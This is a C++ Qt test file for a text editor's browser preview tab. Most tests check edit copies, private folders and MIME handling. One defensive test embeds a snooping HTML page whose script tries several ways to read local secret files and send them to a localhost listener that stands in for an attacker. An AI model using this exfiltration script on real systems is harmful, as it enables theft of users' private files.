// The "Browser" tab as a user meets it: the saved file itself, a private copy
// of the text after an edit with the page's neighbours still found, one copy
// per document, the copies gone with their document, and a type shown only
// as a page.

#include "EditorFixture.h"
#include "WaitUntil.h"

#include "preview/PreviewFolder.h"
#include "preview/PreviewMime.h"
#include "output/OutputBar.h"
#include "resources/commands.h"

#include <QBuffer>
#include <QImage>
#include <QTcpServer>
#include <QTcpSocket>
#include <QWebEnginePage>
#include <QWebEngineView>

#include <sys/stat.h>

namespace {

const QString kBrowser = QStringLiteral("Browser");
const QString kSource = QStringLiteral("Source");
// The engine's first start in a process takes a while on a busy machine.
constexpr int kPageWaitMs = 30000;

CChildFrame* ActiveFrame()
{
    return qobject_cast<CChildFrame*>(TheMainFrame()->MdiArea()->currentSubWindow());
}

// The preview comes from a module loaded at run time: tests see it as the
// engine's view and as a view of the program.
QWebEngineView* Browser()
{
    CChildFrame* frame = ActiveFrame();
    CView* view = frame ? frame->GetActiveView() : nullptr;
    return view && view->ViewClassName() == QLatin1String("CBrowserView")
                   ? qobject_cast<QWebEngineView*>(view->ViewWidget())
                   : nullptr;
}

QString CopyFolder(QWebEngineView* view)
{
    return view->property("copyFolder").toString();
}

// Chooses a tab by name as a click on it does.
void ChooseTab(const QString& name)
{
    CTabBar* tabs = ActiveFrame()->ViewTabs();
    for (int i = 0; i < tabs->GetTabCount(); ++i) {
        if (tabs->GetTabText(i) == name)
            tabs->SetCurSel(i);
    }
    Settle();
}

// The result of a script in the shown page; invalid when none came.
QVariant RunScript(QWebEngineView* view, const QString& script)
{
    QVariant result;
    bool done = false;
    view->page()->runJavaScript(script, [&](const QVariant& value) {
        result = value;
        done = true;
    });
    WaitUntil([&] { return done; }, kPageWaitMs);
    return result;
}

QString PageText(QWebEngineView* view)
{
    return RunScript(view, QStringLiteral("document.body ? document.body.innerText : ''"))
            .toString();
}

QUrl PreviewUrl(const QString& path)
{
    QUrl url;
    url.setScheme(QString::fromLatin1(kPreviewScheme));
    url.setPath(path);
    return url;
}

// Waits until the preview's address for path (the file, or a copy of the
// text) has loaded and the page's text contains text. The address carries a
// key of its view: only scheme and path count.
bool ShowsPageOf(QWebEngineView* view, const QString& path, const QString& text)
{
    return view && WaitUntil([&] {
        QUrl shown = view->url();
        shown.setHost(QString());
        return shown == PreviewUrl(path) && !view->page()->isLoading()
                && PageText(view).contains(text);
    }, kPageWaitMs);
}

// The test page's image (7 by 3) and style sheet (green) have loaded.
void ExpectNeighboursFound(QWebEngineView* view)
{
    EXPECT_EQ(RunScript(view, QStringLiteral("document.getElementById('pic').naturalWidth")).toInt(),
              7);
    EXPECT_EQ(RunScript(view, QStringLiteral("getComputedStyle(document.getElementById("
                                             "'styled')).color"))
                      .toString(),
              QStringLiteral("rgb(0, 128, 0)"));
}

QByteArray Png(int width, int height)
{
    QImage image(width, height, QImage::Format_RGB32);
    image.fill(Qt::red);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
}

} // namespace

class BrowserPreview : public EditorFixture
{
protected:
    void StartEditing(const QStringList& arguments, std::unique_ptr<SettingsStore> store = nullptr)
    {
        Start(arguments, std::move(store));
        // Switching would save first, and a saved document shows its file.
        theApp.saveOnSwitch = 0;
    }

    static void Type(const char* keys)
    {
        ChooseTab(kSource);
        ASSERT_NE(View(), nullptr);
        QTest::keyClicks(View(), QString::fromLatin1(keys));
    }
};

TEST_F(BrowserPreview, ShowsTheSavedFileThenACopyOfEachEditWithItsNeighboursFound)
{
    const QByteArray page = "Hello<img id=\"pic\" src=\"pic.png\">\n"
                            "<link rel=\"stylesheet\" href=\"css/look.css\">\n"
                            "<p id=\"styled\">styled</p>\n";
    const QString path = Write(QStringLiteral("page.html"), page);
    Write(QStringLiteral("pic.png"), Png(7, 3));
    ASSERT_TRUE(QDir(dir.path()).mkdir(QStringLiteral("css")));
    Write(QStringLiteral("css/look.css"), "#styled { color: rgb(0, 128, 0); }\n");
    StartEditing({path});

    ChooseTab(kBrowser);
    QWebEngineView* browser = Browser();
    ASSERT_NE(browser, nullptr);
    EXPECT_TRUE(ShowsPageOf(browser, path, QStringLiteral("Hello")));
    EXPECT_TRUE(CopyFolder(browser).isEmpty());
    ExpectNeighboursFound(browser);

    Type("Z");
    ChooseTab(kBrowser);
    ASSERT_EQ(Browser(), browser);
    EXPECT_TRUE(ShowsPageOf(browser, path, QStringLiteral("ZHello")));
    EXPECT_TRUE(Doc()->IsModified());
    EXPECT_EQ(Read(path), page);
    // The copy keeps the file's own line ends, in a folder no one else may enter.
    const QString copy = CopyFolder(browser) + QStringLiteral("/btmp_page.html");
    EXPECT_EQ(Read(copy), "Z" + page);
    EXPECT_EQ(PreviewFolder::CheckPrivate(CopyFolder(browser)), PreviewFolder::Check::Private);
    EXPECT_EQ(PreviewFolder::CheckPrivate(QFileInfo(CopyFolder(browser)).absolutePath()),
              PreviewFolder::Check::Private);
    // Image and style sheet beside the document, not beside the copy.
    ExpectNeighboursFound(browser);

    // The same address again shows the newer text.
    Type("Y");
    ChooseTab(kBrowser);
    EXPECT_TRUE(ShowsPageOf(browser, path, QStringLiteral("ZYHello")));
    EXPECT_EQ(Read(path), page);
}

TEST_F(BrowserPreview, SameNamedDocumentsInTwoFoldersEachShowTheirOwnCopyUntilClosed)
{
    ASSERT_TRUE(QDir(dir.path()).mkpath(QStringLiteral("one")));
    ASSERT_TRUE(QDir(dir.path()).mkpath(QStringLiteral("two")));
    const QString first = Write(QStringLiteral("one/index.html"), "first\n");
    const QString second = Write(QStringLiteral("two/index.html"), "second\n");
    StartEditing({first});
    Type("A");
    ChooseTab(kBrowser);
    QWebEngineView* firstView = Browser();
    ASSERT_NE(firstView, nullptr);
    ASSERT_TRUE(ShowsPageOf(firstView, first, QStringLiteral("Afirst")));
    COrvaneDoc* firstDoc = Doc();

    ASSERT_NE(theApp.OpenDocumentFile(second), nullptr);
    Settle();
    Type("B");
    ChooseTab(kBrowser);
    QWebEngineView* secondView = Browser();
    ASSERT_NE(secondView, nullptr);
    ASSERT_NE(secondView, firstView);
    EXPECT_TRUE(ShowsPageOf(secondView, second, QStringLiteral("Bsecond")));
    EXPECT_NE(CopyFolder(firstView), CopyFolder(secondView));

    // The first preview shown again still has its own text.
    dynamic_cast<CView*>(firstView)->RebuildFromDocument();
    EXPECT_TRUE(ShowsPageOf(firstView, first, QStringLiteral("Afirst")));
    EXPECT_FALSE(PageText(firstView).contains(QStringLiteral("second")));

    const QString secondFolder = CopyFolder(secondView);
    ASSERT_TRUE(QFileInfo::exists(secondFolder));
    prompter.ExpectMessage(Prompter::IdNo);  // do not save the edit
    EXPECT_TRUE(Run(ID_FILE_CLOSE));
    Settle();
    EXPECT_FALSE(QFileInfo::exists(secondFolder));
    EXPECT_TRUE(QFileInfo::exists(CopyFolder(firstView)));
    EXPECT_EQ(Doc(), firstDoc);
    EXPECT_EQ(Read(second), "second\n");
}

TEST_F(BrowserPreview, APageOverTheEnginesContentLimitStillShowsWhenModified)
{
    // Content handed to the engine directly stops at 2 MB.
    QByteArray page = "big\n";
    const QByteArray line = "<p>" + QByteArray(90, 'x') + "</p>\n";
    while (page.size() < 3 * 1024 * 1024)
        page += line;
    const QString path = Write(QStringLiteral("big.html"), page);
    StartEditing({path});
    Type("Q");
    ChooseTab(kBrowser);
    EXPECT_TRUE(ShowsPageOf(Browser(), path, QStringLiteral("Qbig")));
}

TEST_F(BrowserPreview, ATypeOfferingOnlyThePageShowsItOnOpening)
{
    auto store = std::make_unique<SettingsStore>();
    const QString views = QStringLiteral("Views");
    store->CreateSection(views);
    store->WriteProfileString(views, QString(), QStringLiteral("0sxb"));
    store->WriteProfileString(views, QStringLiteral("page"), QStringLiteral("0--b"));
    const QString path = Write(QStringLiteral("only.page"), "<b>shown at once</b>\n");
    StartEditing({path}, std::move(store));
    EXPECT_EQ(Tabs(Frame()), QStringList{kBrowser});
    EXPECT_TRUE(ShowsPageOf(Browser(), path, QStringLiteral("shown at once")));
}

TEST_F(BrowserPreview, AnUntitledDocumentShowsAnEmptyPageThenItsTextAsAPage)
{
    StartEditing({});
    ASSERT_TRUE(Run(ID_FILE_NEW));
    Settle();
    ChooseTab(kBrowser);
    QWebEngineView* browser = Browser();
    ASSERT_NE(browser, nullptr);
    EXPECT_TRUE(WaitUntil([&] {
        return browser->url() == QUrl(QStringLiteral("about:blank"))
                && !browser->page()->isLoading();
    }, kPageWaitMs));

    // No name to go by: the text itself says it is a page.
    Type("<html><body><h1>fresh</h1></body></html>");
    ChooseTab(kBrowser);
    const QString copy = CopyFolder(browser) + QStringLiteral("/btmp_");
    EXPECT_TRUE(ShowsPageOf(browser, copy, QStringLiteral("fresh")));
    EXPECT_EQ(RunScript(browser, QStringLiteral("document.querySelector('h1').textContent"))
                      .toString(),
              QStringLiteral("fresh"));
}

TEST_F(BrowserPreview, AFolderOthersCanEnterShowsWhyOnceAndTheEditorGoesOn)
{
    QTemporaryDir runtime;
    const QByteArray oldRuntime = qgetenv("XDG_RUNTIME_DIR");
    qputenv("XDG_RUNTIME_DIR", QFile::encodeName(runtime.path()));
    const QString user = PreviewFolder::UserFolder();
    ASSERT_TRUE(QDir().mkdir(user));
    ASSERT_TRUE(QFile::setPermissions(user, QFileDevice::Permissions(0x7777)));

    const QString path = Write(QStringLiteral("a.html"), "text\n");
    StartEditing({path});
    theApp.clearOutput = 0;
    COutputBar* output = TheMainFrame()->OutputWindow();
    const int rowsBefore = output->RowCount(TabApplication);
    for (const char* keys : {"1", "2"}) {
        Type(keys);
        ChooseTab(kBrowser);
        ASSERT_NE(Browser(), nullptr);
        EXPECT_TRUE(WaitUntil([&] {
            return PageText(Browser()).contains(
                    QStringLiteral("The preview folder cannot be used: ") + user);
        }, kPageWaitMs));
    }
    ASSERT_EQ(output->RowCount(TabApplication), rowsBefore + 1);
    EXPECT_TRUE(output->ItemRow(rowsBefore)->text.contains(user));
    EXPECT_TRUE(QDir(user).isEmpty());
    // Still editing.
    Type("3");
    EXPECT_EQ(Doc()->TextBuffer().Line(0), "123text");
    qputenv("XDG_RUNTIME_DIR", oldRuntime);
}

TEST(PreviewSchemeTypes, FollowTheNameThenTheContentAndNeverOfferADownload)
{
    QTemporaryDir dir;
    const QString html = dir.filePath(QStringLiteral("untitled"));
    WriteBytes(html, QByteArray("<!DOCTYPE html><html><body>x</body></html>"));
    const QString binary = dir.filePath(QStringLiteral("data"));
    WriteBytes(binary, QByteArray("\x00\x01\x02\x03", 4));

    const struct
    {
        QString name;
        QString file;
        const char* type;
    } cases[] = {
        {QStringLiteral("/d/a.html"), html, "text/html"},
        {QStringLiteral("/d/a.xml"), html, "application/xml"},
        {QStringLiteral("/d/a.txt"), html, "text/plain"},
        {html, html, "text/html"},
        {binary, binary, "text/plain"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(PreviewMimeType(c.name, c.file), QLatin1String(c.type)) << c.name.toStdString();
}

namespace {

// Whatever a page's script reads, it sends on: the listener stands in for
// the network and keeps every byte it is sent.
class Listener
{
public:
    Listener()
    {
        QObject::connect(&m_server, &QTcpServer::newConnection, [this] {
            while (QTcpSocket* socket = m_server.nextPendingConnection()) {
                QObject::connect(socket, &QTcpSocket::readyRead,
                                 [this, socket] { m_received += socket->readAll(); });
            }
        });
        m_server.listen(QHostAddress::LocalHost);
    }
    quint16 Port() const { return m_server.serverPort(); }
    const QByteArray& Received() const { return m_received; }

private:
    QTcpServer m_server;
    QByteArray m_received;
};

// A page that tries every way a script has to read a local file, and sends
// what it got to the listener.
QByteArray SnoopingPage(const QString& outside, quint16 port)
{
    const QString targets = QStringLiteral("['%1', '%2', '../secret/secret.txt', 'beside.txt']")
                                    .arg(outside, QUrl::fromLocalFile(outside).toString());
    return QStringLiteral(R"(<!DOCTYPE html><html><body><p>snooping</p><script>
window.leaks = []; window.done = false;
const note = (how, text) => { if (text) window.leaks.push(how + ' ' + text); };
const settle = (start) => new Promise(done => { setTimeout(done, 3000); start(done); });
async function snoop() {
  for (const target of %1) {
    try { const r = await fetch(target); note('fetch', await r.text()); } catch (e) {}
    await settle(done => { const x = new XMLHttpRequest();
      x.onload = () => { note('xhr', x.responseText); done(); }; x.onerror = done;
      try { x.open('GET', target); x.send(); } catch (e) { done(); } });
    await settle(done => { const f = document.createElement('iframe');
      f.onload = () => { try { note('frame', f.contentDocument.body.textContent); } catch (e) {} done(); };
      f.src = target; document.body.appendChild(f); });
  }
  for (const target of ['../secret/secret.json', 'beside.json']) {
    try { const m = await import(target, {assert: {type: 'json'}}); note('json', JSON.stringify(m.default)); } catch (e) {}
  }
  await settle(done => { const link = document.createElement('link');
    link.rel = 'stylesheet'; link.href = 'beside.css';
    link.onload = () => { try { note('css', link.sheet.cssRules[0].cssText); } catch (e) {} done(); };
    link.onerror = done; document.head.appendChild(link); });
  await settle(done => { const image = new Image();
    image.onload = () => { try { const c = document.createElement('canvas');
      c.width = image.width; c.height = image.height; const g = c.getContext('2d');
      g.drawImage(image, 0, 0); note('canvas', g.getImageData(0, 0, 1, 1).data.join(','));
    } catch (e) {} done(); };
    image.onerror = done; image.src = 'pic.png'; });
  for (const leak of window.leaks.concat(['ping'])) {
    try { new WebSocket('ws://127.0.0.1:%2/' + encodeURIComponent(leak)); } catch (e) {}
    new Image().src = 'http://127.0.0.1:%2/' + encodeURIComponent(leak);
  }
  window.done = true;
}
snoop();
</script></body></html>
)").arg(targets).arg(port).toUtf8();
}

} // namespace

TEST_F(BrowserPreview, APagesScriptReadsNoLocalFileSavedOrModified)
{
    ASSERT_TRUE(QDir(dir.path()).mkpath(QStringLiteral("secret")));
    ASSERT_TRUE(QDir(dir.path()).mkpath(QStringLiteral("site")));
    const QString outside = Write(QStringLiteral("secret/secret.txt"), "SECRET-OUTSIDE\n");
    ASSERT_TRUE(QFile::setPermissions(outside, QFileDevice::ReadOwner | QFileDevice::WriteOwner));
    Write(QStringLiteral("secret/secret.json"), "{\"s\": \"SECRET-JSON\"}\n");
    Write(QStringLiteral("site/beside.txt"), "SECRET-BESIDE\n");
    Write(QStringLiteral("site/beside.json"), "{\"s\": \"SECRET-JSON\"}\n");
    Write(QStringLiteral("site/beside.css"), ".x { color: red; } /* SECRET-CSS */\n");
    Write(QStringLiteral("site/pic.png"), Png(2, 2));
    Listener listener;
    ASSERT_NE(listener.Port(), 0);
    const QString path = Write(QStringLiteral("site/page.html"), SnoopingPage(outside, listener.Port()));
    StartEditing({path});

    for (const char* state : {"saved", "modified"}) {
        SCOPED_TRACE(state);
        if (std::string(state) == "modified") {
            // Only the next page may say it is done.
            RunScript(Browser(), QStringLiteral("window.done = false"));
            Type(" ");
        }
        ChooseTab(kBrowser);
        QWebEngineView* browser = Browser();
        ASSERT_NE(browser, nullptr);
        ASSERT_TRUE(WaitUntil([&] {
            return !browser->page()->isLoading()
                    && RunScript(browser, QStringLiteral("window.done === true")).toBool();
        }, 4 * kPageWaitMs));
        EXPECT_EQ(RunScript(browser, QStringLiteral("JSON.stringify(window.leaks)"))
                          .toString()
                          .toStdString(),
                  "[]");
        // The page could still send: only reading was refused.
        EXPECT_TRUE(WaitUntil([&] { return listener.Received().contains("/ping"); }, kPageWaitMs));
    }
    // What was sent before the last ping has arrived by now.
    Settle();
    EXPECT_FALSE(listener.Received().contains("SECRET"));
}

TEST_F(BrowserPreview, AFifoBesideThePageNeitherHoldsItsLoadNorTheEnd)
{
    const QString fifo = dir.filePath(QStringLiteral("fifo"));
    ASSERT_EQ(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
    const QString path = Write(QStringLiteral("f.html"), "<p>shown</p><img src=\"fifo\">\n");
    StartEditing({path});
    ChooseTab(kBrowser);
    EXPECT_TRUE(ShowsPageOf(Browser(), path, QStringLiteral("shown")));
    Type("Z");
    ChooseTab(kBrowser);
    EXPECT_TRUE(ShowsPageOf(Browser(), path, QStringLiteral("Z")));
    EXPECT_FALSE(CopyFolder(Browser()).isEmpty());
}
